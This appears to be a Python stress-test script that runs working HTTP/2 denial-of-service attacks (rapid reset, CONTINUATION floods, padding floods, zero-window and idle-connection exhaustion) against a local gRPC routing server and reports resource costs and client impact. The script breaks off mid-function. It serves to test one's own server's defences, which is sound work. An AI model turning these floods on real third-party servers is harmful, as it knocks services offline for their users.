#!/usr/bin/env python3
"""Attacks a running orven-router-server's network front as a hostile client
would, and reports what each attack costs the server: resident memory,
threads, open descriptors, whether the connection was closed, and whether a
normal call on a new connection is still answered (and how fast): a
StopNavigation, or with --probe PlanRoute a short PlanRoute.

    scripts/front_attack.py --port P --pid PID [ATTACK ...]

Attacks (all by default): idle, idle-preface, cap, unopened-data,
opened-data, padding-unread, continuation, rapid-reset, bodiless,
zero-window, preface-cap, unread-answers (needs --places), nproc (the last only reports; the server must have
been started under the process limit, see scripts/attack-front).

Cases, where stock grpcio clients call beside a raw-socket attacker (each
needs --places and grpcio; `cases` names them all; what each does is in
scripts/attack-front): window-trickle, unread-200, big-uploads,
abandoned-trips, trips-then-light, reset-churn, held-streams,
concurrent-150, deadline-storm, continuation-split, empty-data,
protocol-errors. Each prints `case NAME: ...`, its findings as
`  key: value` lines and last `  result: ok` or `  result: FAILED: ...`.
"""

import argparse
import errno
import json
import os
import select
import socket
import struct
import sys
import threading
import time

PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"
DATA, HEADERS, RST_STREAM, SETTINGS, PING, GOAWAY, WINDOW_UPDATE, CONTINUATION = 0, 1, 3, 4, 6, 7, 8, 9
END_STREAM, ACK, END_HEADERS, PADDED = 0x1, 0x1, 0x4, 0x8
SERVICE = "/orven_router.OrvenEvRoutingService/"


def frame(kind, flags, stream, payload=b""):
    return struct.pack(">I", len(payload))[1:] + bytes([kind, flags]) + struct.pack(">I", stream) + payload


def hpack_int(value, prefix_bits, first_byte=0):
    limit = (1 << prefix_bits) - 1
    if value < limit:
        return bytes([first_byte | value])
    out = bytearray([first_byte | limit])
    value -= limit
    while value >= 128:
        out.append((value & 0x7F) | 0x80)
        value >>= 7
    out.append(value)
    return bytes(out)


def hpack_literal(name, value):
    # Literal header field without indexing, new name, no Huffman coding.
    name_b, value_b = name.encode(), value.encode()
    return b"\x00" + hpack_int(len(name_b), 7) + name_b + hpack_int(len(value_b), 7) + value_b


def request_headers(method):
    fields = [(":method", "POST"), (":scheme", "http"), (":path", SERVICE + method),
              (":authority", "localhost"), ("content-type", "application/grpc"), ("te", "trailers")]
    return b"".join(hpack_literal(n, v) for n, v in fields)


class Server:
    def __init__(self, pid):
        self.pid = pid

    def status(self, field):
        try:
            with open(f"/proc/{self.pid}/status") as f:
                for line in f:
                    if line.startswith(field + ":"):
                        return int(line.split()[1])
        except OSError:
            pass
        return -1

    def rss_mib(self):
        return self.status("VmRSS") / 1024

    def peak_mib(self):
        return self.status("VmHWM") / 1024

    def threads(self):
        return self.status("Threads")

    def descriptors(self):
        try:
            return len(os.listdir(f"/proc/{self.pid}/fd"))
        except OSError:
            return -1

    def alive(self):
        return os.path.exists(f"/proc/{self.pid}")


def connect(port):
    s = socket.create_connection(("127.0.0.1", port), timeout=10)
    s.setsockopt(socket.IPPROTO_TCP, socket.TCP_NODELAY, 1)
    return s


class H2:
    """Just enough HTTP/2 for a unary call: answers SETTINGS and PING, and
    tells when a stream has ended (the status itself is not decoded)."""

    def __init__(self, port):
        self.sock = connect(port)
        self.buf = b""
        self.sock.sendall(PREFACE + frame(SETTINGS, 0, 0))
        self.next_stream = 1

    def open(self, method):
        """Opens a call and sends its headers only: the call is under way."""
        stream = self.next_stream
        self.next_stream += 2
        self.sock.sendall(frame(HEADERS, END_HEADERS, stream, request_headers(method)))
        return stream

    def call(self, method, body=b"", timeout=5.0, stream=None):
        if stream is None:
            stream = self.open(method)
        message = b"\x00" + struct.pack(">I", len(body)) + body
        self.sock.sendall(frame(DATA, END_STREAM, stream, message))
        deadline = time.monotonic() + timeout
        self.answered_with_message = False
        while time.monotonic() < deadline:
            for kind, flags, sid, payload in self._frames(deadline):
                if sid == stream and kind == DATA and payload:
                    self.answered_with_message = True
                if sid == stream and kind in (HEADERS, DATA) and flags & END_STREAM:
                    return True
                if sid == stream and kind == RST_STREAM:
                    return False
                if kind == GOAWAY:
                    return False
        return False

    def _frames(self, deadline):
        self.sock.settimeout(max(0.01, deadline - time.monotonic()))
        try:
            chunk = self.sock.recv(65536)
        except socket.timeout:
            return []
        if not chunk:
            raise ConnectionError("closed")
        self.buf += chunk
        out = []
        while len(self.buf) >= 9:
            length = int.from_bytes(self.buf[:3], "big")
            if len(self.buf) < 9 + length:
                break
            kind, flags = self.buf[3], self.buf[4]
            sid = int.from_bytes(self.buf[5:9], "big") & 0x7FFFFFFF
            payload = self.buf[9:9 + length]
            self.buf = self.buf[9 + length:]
            if kind == SETTINGS and not flags & ACK:
                self.sock.sendall(frame(SETTINGS, ACK, 0))
            if kind == PING and not flags & ACK:
                self.sock.sendall(frame(PING, ACK, 0, payload))
            out.append((kind, flags, sid, payload))
        return out

    def close(self):
        self.sock.close()


# The call that timed_call and the probes make: StopNavigation, or with
# --probe PlanRoute a PlanRoute between two nearby places (set by main).
# Calls answered by a status alone (RESOURCE_EXHAUSTED, say) are counted.
PROBE = {"method": "StopNavigation", "body": None, "without_message": 0}


def timed_call(port):
    """Seconds the probe call on a new connection takes, or None."""
    start = time.monotonic()
    try:
        conn = H2(port)
        body = PROBE["body"]() if PROBE["body"] else b""
        ok = conn.call(PROBE["method"], body)
        conn.close()
    except OSError:
        return None
    if ok and not conn.answered_with_message:
        PROBE["without_message"] += 1
    return time.monotonic() - start if ok else None


def wait_for(sock, events, wait_s):
    """True when `sock` is ready for `events` (select.POLLIN / POLLOUT) within
    `wait_s`; poll, not select, as descriptors may exceed FD_SETSIZE."""
    poller = select.poll()
    poller.register(sock, events)
    return bool(poller.poll(int(wait_s * 1000)))


def call_text(seconds):
    return f"{seconds:.3f} s" if seconds is not None else "FAILED"


def close_all(socks):
    for s in socks:
        s.close()


def closed_by_server(sock, wait=0.0):
    """True when the server has closed (or reset) the connection."""
    sock.setblocking(False)
    try:
        if not wait_for(sock, select.POLLIN, wait):
            return False
        while True:
            data = sock.recv(65536)
            if not data:
                return True
    except BlockingIOError:
        return False
    except OSError:
        return True


def send_until_stuck(sock, chunks, idle_s=3.0):
    """Sends the byte strings `chunks` yields until the server stops taking
    them for `idle_s` or closes. Returns (bytes sent, closed)."""
    sock.setblocking(False)
    sent = 0
    for chunk in chunks:
        view = memoryview(chunk)
        while view:
            try:
                n = sock.send(view)
                sent += n
                view = view[n:]
            except BlockingIOError:
                if not wait_for(sock, select.POLLOUT, idle_s):
                    return sent, False
            except OSError as e:
                if e.errno in (errno.EPIPE, errno.ECONNRESET):
                    return sent, True
                raise
    return sent, closed_by_server(sock, 1.0)


def flood_and_report(port, server, before, sock, chunks, name):
    """Sends a flood on `sock` until the server closes it or stops reading,
    then reports what it cost and whether a new connection is answered.
    True when the server closed the connection."""
    sent, closed = send_until_stuck(sock, chunks)
    call = timed_call(port)
    report(name, server, before, {"bytes taken": sent, "connection closed": closed, "call": call_text(call)})
    sock.close()
    return closed


def report(name, server, before, extra):
    after_rss = server.rss_mib()
    line = (f"{name}: RSS {before['rss']:.1f} -> {after_rss:.1f} MiB (+{after_rss - before['rss']:.1f}), "
            f"peak {server.peak_mib():.1f} MiB, threads {before['threads']} -> {server.threads()}, "
            f"descriptors {before['fds']} -> {server.descriptors()}")
    for key, value in extra.items():
        line += f", {key} {value}"
    print(line, flush=True)


def snapshot(server):
    return {"rss": server.rss_mib(), "threads": server.threads(), "fds": server.descriptors()}


def attack_idle(port, server, count, preface):
    before = snapshot(server)
    socks = []
    for _ in range(count):
        s = connect(port)
        if preface:
            s.sendall(PREFACE + frame(SETTINGS, 0, 0))
        socks.append(s)
    time.sleep(1.0)
    during = snapshot(server)
    call = timed_call(port)
    closed = sum(1 for s in socks if closed_by_server(s))
    name = f"{count} idle connections" + (" after the preface" if preface else " without a byte")
    report(name, server, before, {"threads while open": during["threads"],
                                  "RSS while open": f"{during['rss']:.1f} MiB",
                                  "call on a new connection": call_text(call),
                                  "closed by the server within 1 s": closed})
    if not preface:
        time.sleep(10.5)
        closed = sum(1 for s in socks if closed_by_server(s, 0.01))
        print(f"  after 11.5 s without a preface: {closed} of {count} closed by the server", flush=True)
    close_all(socks)
    return call is not None


def attack_cap(port, server, count):
    """Connections beyond the cap while a call is under way on an open one:
    idle connections make room (the one idle longest is closed), the busy
    one keeps its call."""
    before = snapshot(server)
    good = H2(port)
    held = good.open("StopNavigation")
    socks = [connect(port) for _ in range(count)]
    time.sleep(1.0)
    refused = sum(1 for s in socks if closed_by_server(s, 0.01))
    ok = good.call("StopNavigation", stream=held)
    report(f"cap: {count} more connections", server, before,
           {"closed (at accept or to make room)": refused,
            "call under way on an open connection": "answered" if ok else "FAILED"})
    close_all(socks)
    time.sleep(0.5)
    call = timed_call(port)
    print(f"  after they closed, a call on a new connection: {call_text(call)}", flush=True)
    good.close()
    return ok and refused > 0


def attack_unopened_data(port, server, frames_count):
    before = snapshot(server)
    s = connect(port)
    s.sendall(PREFACE + frame(SETTINGS, 0, 0))

    def chunks():
        batch = []
        for i in range(frames_count):
            batch.append(frame(DATA, 0, 2 * i + 1, b"x"))
            if len(batch) == 4096:
                yield b"".join(batch)
                batch = []
        if batch:
            yield b"".join(batch)

    return flood_and_report(port, server, before, s, chunks(),
                            f"{frames_count} one-byte DATA frames on unopened streams")


def attack_opened_data(port, server, connections, streams_per_connection=200):
    before = snapshot(server)
    socks = []
    closed = 0
    for _ in range(connections):
        s = connect(port)
        payload = [PREFACE, frame(SETTINGS, 0, 0)]
        headers = request_headers("PlanRoute")
        for i in range(streams_per_connection):
            stream = 2 * i + 1
            payload.append(frame(HEADERS, END_HEADERS, stream, headers))
            payload.append(frame(DATA, 0, stream, b"\x00\x00\x00\x00\x64" + b"12345"))
        _, was_closed = send_until_stuck(s, [b"".join(payload)], idle_s=1.0)
        closed += was_closed
        socks.append(s)
    time.sleep(1.0)
    during = snapshot(server)
    call = timed_call(port)
    report(f"{connections} connections, each opening {streams_per_connection} streams with 10 bytes of body", server, before,
           {"RSS while open": f"{during['rss']:.1f} MiB", "connections closed": closed,
            "call": call_text(call)})
    close_all(socks)
    return call is not None


def attack_padding_unread(port, server, megabytes):
    before = snapshot(server)
    s = connect(port)
    s.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, 4096)
    headers = request_headers("PlanRoute")
    opening = [PREFACE, frame(SETTINGS, 0, 0)]
    for i in range(50):
        opening.append(frame(HEADERS, END_HEADERS, 2 * i + 1, headers))
    padding_frame = bytes([255]) + bytes(255)

    def chunks():
        yield b"".join(opening)
        total = megabytes * 1_000_000
        sent = 0
        i = 0
        while sent < total:
            batch = b"".join(frame(DATA, PADDED, 2 * ((i + k) % 50) + 1, padding_frame) for k in range(256))
            i += 256
            sent += len(batch)
            yield batch

    sent, closed = send_until_stuck(s, chunks())
    report(f"{megabytes} MB of padding-only DATA from a client that never reads", server, before,
           {"bytes taken before back-pressure": sent, "connection closed": closed})
    s.close()
    return True


def attack_continuation(port, server, megabytes):
    before = snapshot(server)
    s = connect(port)
    fragment = b"\x00" * 16384

    def chunks():
        yield PREFACE + frame(SETTINGS, 0, 0) + frame(HEADERS, 0, 1, hpack_literal(":method", "POST"))
        total = megabytes * 1_000_000
        sent = 0
        block = frame(CONTINUATION, 0, 1, fragment) * 16
        while sent < total:
            sent += len(block)
            yield block

    return flood_and_report(port, server, before, s, chunks(),
                            f"{megabytes} MB of CONTINUATION after HEADERS without END_HEADERS")


class Prober:
    """A normal call on a new connection every `interval` seconds while an
    attack runs: how many failed and the slowest answer."""

    def __init__(self, port, interval=1.0):
        self.port, self.interval = port, interval
        self.times, self.failed = [], 0
        self.without_message_before = PROBE["without_message"]
        self.stop = threading.Event()
        self.thread = threading.Thread(target=self._run, daemon=True)
        self.thread.start()

    def _run(self):
        while not self.stop.is_set():
            t = timed_call(self.port)
            if t is None:
                self.failed += 1
            else:
                self.times.append(t)
            self.stop.wait(self.interval)

    def finish(self):
        self.stop.set()
        self.thread.join()
        slowest = max(self.times) if self.times else float("nan")
        return {"probes": len(self.times) + self.failed, "probes failed": self.failed,
                "answered without a message": PROBE["without_message"] - self.without_message_before,
                "slowest probe": f"{slowest:.3f} s"}


def log_lines(log, needle):
    if not log:
        return "n/a"
    try:
        with open(log, errors="replace") as f:
            return sum(1 for line in f if needle in line)
    except OSError:
        return "n/a"


def drain(sock):
    """Reads and drops what the server sent; False once it closed."""
    try:
        while True:
            data = sock.recv(65536)
            if not data:
                return False
    except BlockingIOError:
        return True
    except OSError:
        return False


def goaway_code(buf):
    at = 0
    while at + 9 <= len(buf):
        length = int.from_bytes(buf[at:at + 3], "big")
        if buf[at + 3] == GOAWAY and length >= 8 and at + 9 + length <= len(buf):
            return int.from_bytes(buf[at + 13:at + 17], "big")
        at += 9 + length
    return None


def attack_rapid_reset(port, server, log, connections=20, pairs=25_000):
    """Each connection sends HEADERS and an empty message of a real call, then
    resets it at once, `pairs` times, reading (and dropping) what comes."""
    before = snapshot(server)
    warn_before = log_lines(log, "rapid reset")
    prober = Prober(port)
    closed = [0]
    lock = threading.Lock()

    def one():
        s = connect(port)
        s.sendall(PREFACE + frame(SETTINGS, 0, 0))
        s.setblocking(False)
        headers = request_headers("PlanRoute")
        stream = 1
        sent = 0
        alive = True
        while sent < pairs and alive:
            batch = []
            for _ in range(min(250, pairs - sent)):
                batch.append(frame(HEADERS, END_HEADERS, stream, headers) +
                             frame(DATA, END_STREAM, stream, b"\x00\x00\x00\x00\x00") +
                             frame(RST_STREAM, 0, stream, struct.pack(">I", 8)))
                stream += 2
                sent += 1
            view = memoryview(b"".join(batch))
            while view and alive:
                try:
                    view = view[s.send(view):]
                except BlockingIOError:
                    alive = drain(s)
                    wait_for(s, select.POLLOUT | select.POLLIN, 0.05)
                except OSError:
                    alive = False
            alive = alive and drain(s)
        if not alive:
            with lock:
                closed[0] += 1
        s.close()

    start = time.monotonic()
    threads = [threading.Thread(target=one) for _ in range(connections)]
    for t in threads:
        t.start()
    for t in threads:
        t.join()
    spent = time.monotonic() - start
    time.sleep(5.0)
    extra = {"sent for": f"{spent:.1f} s", "connections closed": closed[0],
             "WARN lines": (log_lines(log, "rapid reset") - warn_before) if log else "n/a"}
    extra.update(prober.finish())
    report(f"rapid reset: {connections} connections x {pairs} HEADERS+RST_STREAM pairs", server, before, extra)
    return prober.failed == 0


def attack_bodiless(port, server, connections=20, streams=100, hold_s=15.0):
    """Connections that open streams and never send their bodies, while
    another client calls."""
    before = snapshot(server)
    prober = Prober(port, 0.5)
    socks = []
    headers = request_headers("PlanRoute")
    for _ in range(connections):
        s = connect(port)
        s.sendall(PREFACE + frame(SETTINGS, 0, 0) +
                  b"".join(frame(HEADERS, END_HEADERS, 2 * i + 1, headers) for i in range(streams)))
        s.setblocking(False)
        socks.append(s)
    time.sleep(hold_s)
    closed = sum(1 for s in socks if not drain(s))
    extra = {"held for": f"{hold_s:.0f} s", "attacking connections closed": closed}
    extra.update(prober.finish())
    report(f"{connections} connections x {streams} streams without a body", server, before, extra)
    close_all(socks)
    return prober.failed == 0


def attack_zero_window(port, server, connections=5, calls=3000):
    """Connections that give the server no window (SETTINGS_INITIAL_WINDOW_SIZE
    0, never acknowledging the server's settings) and make calls."""
    before = snapshot(server)
    prober = Prober(port)
    socks = []
    refused = 0
    headers = request_headers("StopNavigation")
    for _ in range(connections):
        s = connect(port)
        out = [PREFACE, frame(SETTINGS, 0, 0, struct.pack(">HI", 4, 0))]
        for i in range(calls):
            out.append(frame(HEADERS, END_HEADERS, 2 * i + 1, headers) +
                       frame(DATA, END_STREAM, 2 * i + 1, b"\x00\x00\x00\x00\x00"))
        send_until_stuck(s, [b"".join(out)], idle_s=1.0)
        socks.append(s)
    time.sleep(3.0)
    for s in socks:
        buf = b""
        try:
            while True:
                data = s.recv(65536)
                if not data:
                    break
                buf += data
        except (BlockingIOError, OSError):
            pass
        refused += buf.count(bytes([RST_STREAM, 0])) if buf else 0
    during = snapshot(server)
    extra = {"RSS while open": f"{during['rss']:.1f} MiB", "RST_STREAM frames seen (about)": refused}
    extra.update(prober.finish())
    report(f"{connections} zero-window connections x {calls} calls", server, before, extra)
    close_all(socks)
    return prober.failed == 0


def attack_preface_cap(port, server, count):
    """Preface-only connections up to (and beyond) the cap, then a new client."""
    before = snapshot(server)
    socks = []
    for _ in range(count):
        s = connect(port)
        s.sendall(PREFACE + frame(SETTINGS, 0, 0))
        socks.append(s)
    time.sleep(1.0)
    call = timed_call(port)
    time.sleep(0.5)
    closed = sum(1 for s in socks if closed_by_server(s, 0.01))
    report(f"{count} preface-only connections", server, before,
           {"call on a new connection": call_text(call), "of them closed to make room": closed})
    close_all(socks)
    return call is not None


def pb_varint(v):
    out = bytearray()
    while True:
        b = v & 0x7F
        v >>= 7
        out.append(b | 0x80 if v else b)
        if not v:
            return bytes(out)


def pb_double(field, x):
    return pb_varint(field << 3 | 1) + struct.pack("<d", x)


def pb_message(field, body):
    return pb_varint(field << 3 | 2) + pb_varint(len(body)) + body


def long_plan_route_v2(places_file, waypoints=80):
    """A PlanRouteV2 request between two cities and back, `waypoints` times:
    a large answer (some megabytes)."""
    with open(places_file) as f:
        cities = [p for p in json.load(f) if p["kind"] == "city"][:2]
    here = [pb_double(1, c["lat"]) + pb_double(2, c["lon"]) for c in cities]
    position = here[0] + pb_varint(3 << 3) + pb_varint(int(time.time() * 1000))
    body = pb_message(1, position) + pb_message(2, here[1])
    for i in range(waypoints - 2):
        body += pb_message(3, here[(i + 1) % 2])
    return body + pb_double(7, 80.0)


def short_plan_route(places_file):
    """A PlanRoute request builder between the two closest places: a normal
    call, fresh on each use (the fix time must be recent)."""
    import math
    with open(places_file) as f:
        places = json.load(f)[:60]

    def km(a, b):
        dlat = math.radians(b["lat"] - a["lat"])
        dlon = math.radians(b["lon"] - a["lon"]) * math.cos(math.radians(a["lat"]))
        return 6371.0 * math.hypot(dlat, dlon)

    a, b = min(((p, q) for i, p in enumerate(places) for q in places[i + 1:]), key=lambda pq: km(*pq))

    def build():
        position = pb_double(1, a["lat"]) + pb_double(2, a["lon"]) + pb_varint(3 << 3) + pb_varint(int(time.time() * 1000))
        return pb_message(1, position) + pb_message(2, pb_double(1, b["lat"]) + pb_double(2, b["lon"]))

    return build


def attack_unread_answers(port, server, places, connections=500):
    """Connections that each make one call with a large answer and never read."""
    request = long_plan_route_v2(places)
    message = b"\x00" + struct.pack(">I", len(request)) + request
    before = snapshot(server)
    prober = Prober(port)
    socks = []
    for _ in range(connections):
        s = socket.socket()
        s.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, 4096)
        s.connect(("127.0.0.1", port))
        s.sendall(PREFACE + frame(SETTINGS, 0, 0) +
                  frame(HEADERS, END_HEADERS, 1, request_headers("PlanRouteV2")) +
                  frame(DATA, END_STREAM, 1, message))
        socks.append(s)
    time.sleep(20.0)
    during = snapshot(server)
    extra = {"RSS after 20 s": f"{during['rss']:.1f} MiB"}
    extra.update(prober.finish())
    time.sleep(55.0)
    extra["RSS after 75 s (answers stuck 60 s cancelled)"] = f"{server.rss_mib():.1f} MiB"
    extra["call then"] = call_text(timed_call(port))
    report(f"{connections} connections, each with one large answer it never reads", server, before, extra)
    close_all(socks)
    return True


# ---------------------------------------------------------------------------
# The cases below watch what honest clients (a stock grpcio client) see while
# a raw-socket attacker works, and what the server spends meanwhile.

CODE_NAMES = {0: "NO_ERROR", 1: "PROTOCOL_ERROR", 2: "INTERNAL_ERROR", 3: "FLOW_CONTROL_ERROR",
              4: "SETTINGS_TIMEOUT", 5: "STREAM_CLOSED", 6: "FRAME_SIZE_ERROR", 7: "REFUSED_STREAM",
              8: "CANCEL", 9: "COMPRESSION_ERROR", 10: "CONNECT_ERROR", 11: "ENHANCE_YOUR_CALM",
              12: "INADEQUATE_SECURITY", 13: "HTTP_1_1_REQUIRED"}
# What answers waiting for their clients may hold, and what the server may
# take beyond it (request data, connections, bookkeeping) over its idle size.
ANSWER_BUDGET_MIB = 256
RSS_SLACK_MIB = 64
CLK_TCK = os.sysconf("SC_CLK_TCK")
# Server CPU below this (cores, over a 0.3 s window) counts as idle: well
# under one busy worker, well over an idle server's timers.
IDLE_CORES = 0.25
# Set by main: the places file and the opts of the cases.
CASES = {"places": "", "opts": None}


GRPC_CODES = ["OK", "CANCELLED", "UNKNOWN", "INVALID_ARGUMENT", "DEADLINE_EXCEEDED", "NOT_FOUND",
              "ALREADY_EXISTS", "PERMISSION_DENIED", "RESOURCE_EXHAUSTED", "FAILED_PRECONDITION", "ABORTED",
              "OUT_OF_RANGE", "UNIMPLEMENTED", "INTERNAL", "UNAVAILABLE", "DATA_LOSS", "UNAUTHENTICATED"]


def grpc_code_name(code):
    return GRPC_CODES[code] if 0 <= code < len(GRPC_CODES) else str(code)


def hpack_decoder():
    """A decoder for the server's header blocks (Debian's python3-hpack), or
    None without it: the attacker's calls are then told apart by how their
    streams ended only."""
    try:
        import hpack
    except ImportError:
        return None
    return hpack.Decoder()


def code_name(code):
    return CODE_NAMES.get(code, str(code))


def cpu_ticks(pid):
    try:
        with open(f"/proc/{pid}/stat") as f:
            text = f.read()
    except OSError:
        return None
    # Fields after the command name (which may hold spaces): utime and stime
    # are the 14th and 15th of the line.
    fields = text[text.rindex(")") + 2:].split()
    return int(fields[11]) + int(fields[12])


class Monitor:
    """Samples the server's resident memory and CPU time every 50 ms."""

    def __init__(self, server, interval=0.05):
        self.server, self.interval = server, interval
        self.samples = []  # (monotonic s, RSS MiB, CPU ticks)
        self.stop_event = threading.Event()
        self._sample()
        self.thread = threading.Thread(target=self._run, daemon=True)
        self.thread.start()

    def _sample(self):
        ticks = cpu_ticks(self.server.pid)
        if ticks is not None:
            self.samples.append((time.monotonic(), self.server.rss_mib(), ticks))

    def _run(self):
        while not self.stop_event.wait(self.interval):
            self._sample()

    def stop(self):
        self.stop_event.set()
        self.thread.join()

    def peak_mib(self):
        return max((s[1] for s in self.samples), default=float("nan"))

    def cores(self, t0, t1):
        """Mean CPU use (cores) between the samples nearest t0 and t1."""
        window = [s for s in self.samples if t0 <= s[0] <= t1]
        if len(window) < 2 or window[-1][0] - window[0][0] <= 0:
            return float("nan")
        return (window[-1][2] - window[0][2]) / CLK_TCK / (window[-1][0] - window[0][0])

    def idle_after(self, t0, limit_s, window=0.3):
        """Seconds from t0 until a window of `window` s with the server
        under IDLE_CORES, or None when there was none within limit_s."""
        for t, _, _ in self.samples:
            if t < t0 or t > t0 + limit_s:
                continue
            if self.samples[-1][0] < t + window:
                break
            if self.cores(t, t + window) < IDLE_CORES:
                return t - t0
        return None

    def idle_within(self, t0, limit_s, window=0.3):
        """idle_after, waiting for the samples up to t0 + limit_s if need be."""
        while True:
            idle = self.idle_after(t0, limit_s, window)
            if idle is not None or time.monotonic() > t0 + limit_s + window + 0.1:
                return idle
            time.sleep(0.1)

    def wait_idle(self, limit_s, window=0.3):
        """Waits (at most limit_s) for the server to be idle: a case starts
        from a quiet server."""
        start = time.monotonic()
        while time.monotonic() - start < limit_s:
            time.sleep(window)
            if self.cores(time.monotonic() - window, time.monotonic()) < IDLE_CORES:
                return True
        return False


def log_offset(log):
    try:
        return os.path.getsize(log) if log else 0
    except OSError:
        return 0


def warn_lines_since(log, offset):
    """The WARN lines the server wrote since `offset`, as (count, [(n, text)])
    grouped by their text with numbers blanked."""
    import re
    if not log:
        return 0, []
    try:
        with open(log, "rb") as f:
            f.seek(offset)
            text = f.read().decode(errors="replace")
    except OSError:
        return 0, []
    groups = {}
    total = 0
    for line in text.splitlines():
        at = line.find(" WARN ")
        if at < 0:
            continue
        total += 1
        key = re.sub(r"\d+", "#", line[at + 6:].strip())[:110]
        groups[key] = groups.get(key, 0) + 1
    return total, sorted(((n, k) for k, n in groups.items()), reverse=True)


class Case:
    """One named case: prints its name, then one `  key: value` line per
    finding, then the server's RSS against the bound, its WARN lines and
    `result: ok` or `result: FAILED: why`."""

    def __init__(self, name, what, port, server, log):
        print(f"case {name}: {what}", flush=True)
        self.name, self.server, self.log = name, server, log
        # The graph is mapped from its file and read in as searches touch
        # it: one long trip first, so that the RSS before is the server's
        # working size and what the case adds is the case's.
        warm = Client(port)
        warm.call("PlanRouteV2", trip(25), 30.0)
        warm.close()
        self.monitor = Monitor(server)
        self.monitor.wait_idle(5.0)
        self.before = snapshot(server)
        self.warn_from = log_offset(log)
        self.problems = []
        self.start = time.monotonic()

    def line(self, key, value):
        print(f"  {key}: {value}", flush=True)

    def check(self, ok, problem):
        if not ok:
            self.problems.append(problem)
        return ok

    def calls(self, key, stats, max_s=None, allowed=("OK",)):
        """Reports honest calls and checks them: every status in `allowed`,
        the slowest within `max_s` when given."""
        self.line(key, stats.text())
        bad = {c: n for c, n in stats.codes.items() if c not in allowed}
        self.check(not bad, f"{key}: " + ", ".join(f"{n} {c}" for c, n in bad.items()))
        self.check(stats.count() > 0, f"{key}: none made")
        if max_s is not None and stats.count():
            self.check(stats.slowest() <= max_s, f"{key}: slowest {stats.slowest():.3f} s > {max_s} s")

    def finish(self):
        time.sleep(0.5)
        self.monitor.stop()
        b, peak, after = self.before["rss"], self.monitor.peak_mib(), self.server.rss_mib()
        bound = b + ANSWER_BUDGET_MIB + RSS_SLACK_MIB
        within = peak <= bound
        self.line("RSS", f"before {b:.1f}, peak {peak:.1f}, after {after:.1f} MiB; bound {b:.1f} + "
                  f"{ANSWER_BUDGET_MIB} + {RSS_SLACK_MIB} = {bound:.1f} MiB: {'within' if within else 'OVER'}")
        self.check(within, f"RSS peak {peak:.1f} MiB over {bound:.1f} MiB")
        self.line("threads, descriptors", f"{self.before['threads']} -> {self.server.threads()}, "
                  f"{self.before['fds']} -> {self.server.descriptors()}")
        total, groups = warn_lines_since(self.log, self.warn_from)
        self.line("WARN lines", total if self.log else "n/a (no --log)")
        for n, text in groups[:8]:
            print(f"    {n} x {text}", flush=True)
        if not self.server.alive():
            self.problems.append("the server is gone")
        self.line("took", f"{time.monotonic() - self.start:.1f} s")
        self.line("result", "ok" if not self.problems else "FAILED: " + "; ".join(self.problems))
        return not self.problems


class CallStats:
    """Statuses and times of honest calls, from any thread."""

    def __init__(self):
        self.lock = threading.Lock()
        self.times, self.codes, self.details = [], {}, {}

    def add(self, code, seconds, detail=""):
        with self.lock:
            self.times.append(seconds)
            self.codes[code] = self.codes.get(code, 0) + 1
            if code != "OK" and code not in self.details:
                self.details[code] = detail

    def count(self):
        return len(self.times)

    def slowest(self):
        return max(self.times) if self.times else float("nan")

    def text(self):
        with self.lock:
            if not self.times:
                return "no calls"
            ordered = sorted(self.times)
            codes = ", ".join(f"{c} {n}" for c, n in sorted(self.codes.items(), key=lambda kv: -kv[1]))
            out = (f"{len(ordered)} calls, max {ordered[-1]:.3f} s, median {ordered[len(ordered) // 2]:.3f} s; "
                   f"{codes}")
            for code, detail in self.details.items():
                out += f' ({code}: "{(detail or "")[:80]}")'
            return out


def grpc_module():
    try:
        import grpc
    except ImportError:
        raise SystemExit("this case needs grpcio in this interpreter (Debian: apt-get install python3-grpcio, "
                         "then /usr/bin/python3)")
    return grpc


class Client:
    """A stock grpcio client on a connection of its own (a channel shares a
    connection with others to the same address unless it has its own
    subchannel pool). Counts the times its connection went away."""

    def __init__(self, port):
        self.grpc = grpc_module()
        # Answers of long trips pass grpcio's 4 MiB default for received
        # messages; the client takes them whole, as the server means it to.
        self.channel = self.grpc.insecure_channel(
            f"127.0.0.1:{port}", options=[("grpc.use_local_subchannel_pool", 1),
                                          ("grpc.max_receive_message_length", -1)])
        self.drops = 0
        self._ready = False
        self._stubs = {}
        self.channel.subscribe(self._watch, try_to_connect=True)

    def _watch(self, state):
        ready = state == self.grpc.ChannelConnectivity.READY
        if self._ready and not ready:
            self.drops += 1
        self._ready = ready

    def stub(self, method):
        if method not in self._stubs:
            self._stubs[method] = self.channel.unary_unary(SERVICE + method)
        return self._stubs[method]

    def call(self, method, body, timeout, stats=None):
        start = time.monotonic()
        try:
            # The last answer, for callers that make one call at a time.
            self.last_answer = self.stub(method)(body() if callable(body) else body, timeout=timeout)
            code, detail = "OK", ""
        except self.grpc.RpcError as e:
            code, detail = e.code().name, e.details()
        seconds = time.monotonic() - start
        self.last_detail = detail
        if stats is not None:
            stats.add(code, seconds, detail)
        return code, seconds

    def close(self):
        self.channel.unsubscribe(self._watch)
        self.channel.close()


class Callers:
    """`clients` honest clients, each on its own connection, each making
    `method` calls one after another (a new one `interval` s after the last
    began) until finish()."""

    def __init__(self, port, method, body, clients=1, interval=0.2, timeout=10.0):
        self.method, self.body, self.interval, self.timeout = method, body, interval, timeout
        self.stats = CallStats()
        self.clients = [Client(port) for _ in range(clients)]
        self.stop_event = threading.Event()
        self.threads = [threading.Thread(target=self._run, args=(c,), daemon=True) for c in self.clients]
        for t in self.threads:
            t.start()

    def _run(self, client):
        while not self.stop_event.is_set():
            start = time.monotonic()
            code, _ = client.call(self.method, self.body, self.timeout, self.stats)
            pause = self.interval - (time.monotonic() - start)
            if code != "OK":
                # A refused client waits a little before it asks again, as
                # real ones do, instead of spinning on refusals.
                pause = max(pause, 0.1)
            self.stop_event.wait(max(0.0, pause))

    def stop(self):
        """Starts no more calls; those under way go on."""
        self.stop_event.set()

    def finish(self):
        self.stop_event.set()
        for t in self.threads:
            t.join(self.timeout + 5.0)
        drops = sum(c.drops for c in self.clients)
        for c in self.clients:
            c.close()
        return self.stats, drops


def light_callers(port, clients=4, interval=0.25):
    return Callers(port, "StopNavigation", b"", clients, interval, timeout=10.0)


def plan_route_probes(port, interval=1.0):
    return Callers(port, "PlanRoute", short_plan_route(CASES["places"]), 1, interval, timeout=10.0)


def report_others(case, light, probes=None, max_probe_s=1.0):
    """Reports (and checks) the honest light calls and PlanRoute probes made
    during a case, and the connections they lost."""
    drops = 0
    stats, d = light.finish()
    drops += d
    case.calls("other clients' light calls (StopNavigation)", stats)
